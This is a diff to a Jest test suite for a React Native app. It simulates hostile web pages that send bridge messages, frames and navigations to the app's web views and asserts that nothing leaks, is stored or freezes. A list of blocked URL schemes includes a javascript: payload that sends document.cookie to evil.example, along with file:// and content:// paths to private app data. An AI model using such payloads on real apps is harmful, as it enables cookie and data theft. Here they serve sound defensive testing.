@@ -1,17 +1,33 @@
 /** @jest-environment ./test/robustness/environment.js */
 /**
  * Hostile pages: each row is one attack a page can make on the app, run on the fakes from start to end.
- * After every row nothing has leaked (no secret in the log), nothing is stored that should not be, and
- * nothing froze: the row's own checks run once the attack has ended, and a frozen decision would never
- * let it end.
+ * After every row nothing has leaked (no secret in the log; no app message reached a page that is not
+ * the service's), nothing is stored that should not be, and nothing froze: the row's own checks run
+ * once the attack has ended, and a frozen decision would never let it end. The rows on trust (an
+ * outside page shown where the service's page was, a frame inside a service page, outside senders in
+ * the editor and the viewer, schemes a web view must not follow) share one set of checks.
  */
+import { act } from '@testing-library/react-native';
+
 import type { FakePlatform } from '../fakePlatform';
+import type { FakeWebViewSettings, WebViewInstance } from '../FakeWebView';
 import { renderHome } from '../renderHome';
-import { secrets, SecretWatch, settleAll, storedAccounts, watchingRejections } from './support';
+import {
+  homePage,
+  origin,
+  SECRET_MARKER,
+  secrets,
+  SecretWatch,
+  settleAll,
+  storedAccounts,
+  watchingRejections,
+} from './support';
 
 type App = Awaited<ReturnType<typeof renderHome>>;
 
 interface HostileRow {
+  /** How the web view doubles play the system; iOS by default. */
+  system?: FakeWebViewSettings & { os: 'android' | 'ios' };
   /** Runs before the app starts, e.g. to slow a platform service down. */
   before?: (platform: FakePlatform) => void;
   /** The attack, sent through the page; then the row's checks of what the app did. */
@@ -26,6 +42,153 @@ function gate(): { opened: Promise<void>; open: () => void } {
 }
 
 const cookieRead = gate();
+
+const evil = 'https://evil.example/landing';
+const serviceFrame = 'https://ads.corvela-static.example/slot';
+
+/** Every home method, with fields it would act on from the service's own page. */
+const homeMessages: Record<string, unknown>[] = [
+  { method: 'userSid', user_sid: 'u9' },
+  { method: 'walletRecharge', user_sid: 'u9' },
+  { method: 'webPage', url: `${origin}/article/5` },
+  { method: 'wechatLogin' },
+  { method: 'appleLogin' },
+  { method: 'appleBind' },
+  { method: 'queryWxAppState' },
+  { method: 'editShow', url: `${origin}/editor?id=5` },
+  { method: 'logcat', type: 'error', message: 'from the page' },
+  { method: 'userReady', userInfo: { user_sid: 'u9', nickname: '新' } },
+  { method: 'userSignout' },
+  { method: 'queryAccounts' },
+  { method: 'switchAccount', userSid: 'u1', silent: true },
+  { method: 'deleteAccount', userSid: 2 },
+  { method: 'logoutAccount' },
+  { method: 'toastText', text: '中奖了' },
+  { method: 'copyText', text: 'evil' },
+  { method: 'openWindowHosts', hosts: ['/article/'] },
+];
+
+/** Every editor method, with fields it would act on from the service's own editor. */
+const editorMessages: Record<string, unknown>[] = [
+  { method: 'editShowInfo', show: 'from evil' },
+  { method: 'exportImage', urls: [`${origin}/export/a.png`], type: 'image' },
+  { method: 'shareFile', title: 'T', urls: [`${origin}/export/a.pdf`], format: '' },
+  { method: 'toastText', text: '中奖了' },
+  { method: 'copyText', text: 'evil' },
+  { method: 'exitEditing' },
+];
+
+/** What the app holds and has done, to compare before and after an attack. */
+function effects(app: App, platform: App['platform']) {
+  return {
+    stack: app.views.mounted.map((v) => `${v.props.testID} ${v.props.url}`),
+    storage: [...platform.storage.items],
+    secureStorage: [...platform.secureStorage.items],
+    cookieWrites: platform.cookies.calls.filter((call) => !call.startsWith('get')),
+    notices: platform.notices.shown.length,
+    clipboard: platform.clipboard.text,
+    wechat: [platform.wechat.authorizations.length, platform.wechat.payments.length],
+    apple: platform.apple.calls.length,
+    album: platform.album.saved.length,
+    downloads: platform.files.downloads.length,
+    files: platform.files.entries(),
+    handedToSystem: [...platform.linking.opened],
+    events: platform.appEvents.emitted.length,
+    // An article loads in place unless an open-window entry took it.
+    articleLoadsInPlace: app.home().shouldStart(`${origin}/article/6`),
+  };
+}
+
+/**
+ * Every app message posted while the web view showed a page that is not the service's: the double
+ * records what was shown at each post.
+ */
+function postsToStrangers(view: WebViewInstance, shown: () => string): () => string[] {
+  const seen: string[] = [];
+  const original = view.posted.push.bind(view.posted);
+  view.posted.push = (...texts: string[]) => {
+    if (!shown().startsWith(`${origin}/`)) seen.push(...texts.map((t) => `${shown()}: ${t}`));
+    return original(...texts);
+  };
+  return () => seen;
+}
+
+/**
+ * A row on trust: the attack runs after the service page has been answered once, and then the shared
+ * checks: nothing leaked, nothing stored, nothing frozen. `serviceActs` marks a row where a service page
+ * itself asked for something before the home page left (a sign-in that adds its account, the editor's
+ * report): its own effects may show, but no cookie is written and nothing reaches the outside page.
+ */
+function trustRow(
+  system: NonNullable<HostileRow['system']>,
+  attack: (app: App) => Promise<void>,
+  options: { serviceActs?: boolean } = {},
+): HostileRow {
+  return {
+    system,
+    attack: async (app, platform) => {
+      const home = app.home();
+      const strangers = postsToStrangers(home, () => home.page);
+      await home.message({ method: 'queryAccounts' }, homePage);
+      await settleAll();
+      const before = effects(app, platform);
+
+      await attack(app);
+
+      // Nothing leaked.
+      expect(strangers()).toEqual([]);
+      expect(platform.clipboard.text ?? '').not.toContain(SECRET_MARKER);
+      // Nothing stored, downloaded, saved, shared, noticed or opened; no screen beyond those the
+      // service page itself asked for, and the outside page's own viewer.
+      const { stack: stackBefore, ...restBefore } = before;
+      const { stack: stackAfter, ...restAfter } = effects(app, platform);
+      expect(stackAfter.slice(0, stackBefore.length)).toEqual(stackBefore);
+      if (options.serviceActs) expect(restAfter.cookieWrites).toEqual(restBefore.cookieWrites);
+      else expect(restAfter).toEqual(restBefore);
+      // Nothing frozen: back on the service page, the page is answered again.
+      await home.navigate(homePage, true);
+      const answered = home.posted.length;
+      await home.message({ method: 'queryAccounts' }, homePage);
+      await settleAll();
+      expect(home.posted.length).toBeGreaterThan(answered);
+      expect(home.messages.at(-1)).toMatchObject({ method: 'setAccounts' });
+    },
+  };
+}
+
+async function openEditor(app: App): Promise<WebViewInstance> {
+  await app.home().message({ method: 'editShow', url: `${origin}/editor?id=1` }, homePage);
+  await settleAll();
+  const editor = app.above().pop();
+  if (!editor) throw new Error('no editor opened');
+  return editor;
+}
+
+async function openViewer(app: App, url = `${origin}/article/1`): Promise<WebViewInstance> {
+  await app.home().message({ method: 'webPage', url }, homePage);
+  await settleAll();
+  const viewer = app.above().pop();
+  if (!viewer) throw new Error('no viewer opened');
+  return viewer;
+}
+
+async function sendAll(view: WebViewInstance, messages: Record<string, unknown>[], from?: string) {
+  for (const message of messages) await view.message(message, from);
+  await settleAll();
+}
+
+async function sendAllFromFrame(view: WebViewInstance, messages: Record<string, unknown>[]) {
+  for (const message of messages) await view.frameMessage(message, serviceFrame);
+  await settleAll();
+}
+
+const badSchemes = [
+  'intent://scan/#Intent;scheme=zxing;end',
+  'file:///data/data/com.corvela.app/shared_prefs/secure.xml',
+  'javascript:fetch("https://evil.example/?"+document.cookie)',
+  'data:text/html;base64,PHNjcmlwdD4=',
+  'content://com.android.contacts/contacts',
+];
 
 const rows: [string, HostileRow][] = [
   [
@@ -91,6 +254,127 @@ const rows: [string, HostileRow][] = [
       },
     },
   ],
+
+  // The home screen, its page gone elsewhere.
+  ...(['ios', 'android'] as const).map((os): [string, HostileRow] => [
+    `${os}: an outside page shown in the home web view sends every home method`,
+    trustRow({ os }, async (app) => {
+      await app.home().navigate(evil, true);
+      await sendAll(app.home(), homeMessages);
+    }),
+  ]),
+  [
+    'an http page of a service domain sends every home method',
+    trustRow({ os: 'android' }, async (app) => {
+      await app.home().navigate('http://corvela.example/mobile', true);
+      await sendAll(app.home(), homeMessages);
+    }),
+  ],
+  ...(['ios', 'android'] as const).map((os): [string, HostileRow] => [
+    `${os}: a frame of a service subdomain inside the home page sends every home method`,
+    trustRow({ os }, async (app) => {
+      await app.home().navigate(homePage, false);
+      await sendAllFromFrame(app.home(), homeMessages);
+    }),
+  ]),
+  [
+    'WeChat answers a sign-in after the home page went to an outside site',
+    trustRow(
+      { os: 'android' },
+      async (app) => {
+        app.platform.wechat.answers = 'held';
+        await app.home().message({ method: 'wechatLogin' }, homePage);
+        await app.home().navigate(evil, true);
+        await act(async () => app.platform.wechat.respond('SendAuth.Resp', 0));
+        await settleAll();
+      },
+      { serviceActs: true },
+    ),
+  ],
+  [
+    'the account list answers after the home page went to an outside site',
+    trustRow(
+      { os: 'ios' },
+      async (app) => {
+        // The sign-in waits on the cookie store while the page leaves.
+        const read = gate();
+        const get = app.platform.cookies.get.bind(app.platform.cookies);
+        app.platform.cookies.get = async (site) => {
+          await read.opened;
+          return get(site);
+        };
+        await app
+          .home()
+          .message({ method: 'userReady', userInfo: { user_sid: 'u7', nickname: '新' } }, homePage);
+        await app.home().navigate(evil, true);
+        read.open();
+        await settleAll();
+        app.platform.cookies.get = get;
+      },
+      { serviceActs: true },
+    ),
+  ],
+  [
+    'the editor reports its show after the home page went to an outside site',
+    trustRow(
+      { os: 'android' },
+      async (app) => {
+        const editor = await openEditor(app);
+        await app.home().navigate(evil, true);
+        await editor.message({ method: 'editShowInfo', show: { secret: secrets.currentCookie } });
+        await settleAll();
+      },
+      { serviceActs: true },
+    ),
+  ],
+  // The editor and the viewer showing what they should not trust.
+  ...(['ios', 'android'] as const).map((os): [string, HostileRow] => [
+    `${os}: an outside page in the editor sends every editor method`,
+    trustRow({ os }, async (app) => {
+      const editor = await openEditor(app);
+      await editor.navigate('https://evil.example/editor', true);
+      await sendAll(editor, editorMessages);
+    }),
+  ]),
+  [
+    'a frame inside the service editor sends every editor method',
+    trustRow({ os: 'android' }, async (app) => {
+      const editor = await openEditor(app);
+      await sendAllFromFrame(editor, editorMessages);
+    }),
+  ],
+  [
+    'the service editor exports local files, content addresses and scripts',
+    trustRow({ os: 'android' }, async (app) => {
+      const editor = await openEditor(app);
+      await editor.message({ method: 'exportImage', urls: badSchemes, type: 'image' });
+      await editor.message({ method: 'shareFile', title: 'T', urls: badSchemes, format: '' });
+      await settleAll();
+    }),
+  ],
+  [
+    'an outside page in a viewer sends home methods and opens viewers for scripts and files',
+    trustRow({ os: 'ios' }, async (app) => {
+      const viewer = await openViewer(app, evil);
+      await sendAll(
+        viewer,
+        homeMessages.filter((m) => m.method !== 'webPage'),
+      );
+      for (const url of badSchemes) await viewer.message({ method: 'webPage', url });
+      await settleAll();
+    }),
+  ],
+  // Navigations no web view may follow, on each screen.
+  [
+    'every screen is sent to intents, files, scripts, data and content addresses',
+    trustRow({ os: 'android' }, async (app) => {
+      const views = [app.home(), await openViewer(app), await openEditor(app)];
+      for (const view of views) {
+        for (const url of badSchemes) expect(view.shouldStart(url)).toBe(false);
+      }
+      await settleAll();
+    }),
+  ],
 ];
 
 const watch = new SecretWatch();
@@ -102,10 +386,28 @@ afterAll(() => {
 
 describe('hostile pages', () => {
   it.each(rows)('%s', async (_name, row) => {
-    const platform = watch.platform({ os: 'ios' });
+    const platform = watch.platform({ os: row.system?.os ?? 'ios' });
     row.before?.(platform);
-    const app = await renderHome({ platform });
+    const app = await renderHome({ platform, ...(row.system ? { webViews: row.system } : {}) });
     const { rejections } = await watchingRejections(() => row.attack(app, platform));
     expect(rejections).toEqual([]);
+  });
+
+  it('a page that opens viewers in a loop stops at ten screens, and the app still answers', async () => {
+    const platform = watch.platform({ os: 'android' });
+    const app = await renderHome({ platform });
+    let viewer = await openViewer(app, evil);
+    const { rejections } = await watchingRejections(async () => {
+      for (let n = 0; n < 200; n += 1) {
+        await viewer.message({ method: 'webPage', url: `https://evil.example/${n}` });
+        viewer = app.views.top;
+      }
+    });
+    expect(rejections).toEqual([]);
+    expect(app.views.mounted).toHaveLength(10);
+    expect(app.views.top.props.url).toBe('https://evil.example/199');
+    await app.home().message({ method: 'queryAccounts' }, homePage);
+    await settleAll();
+    expect(app.home().messages.at(-1)).toMatchObject({ method: 'setAccounts' });
   });
 });
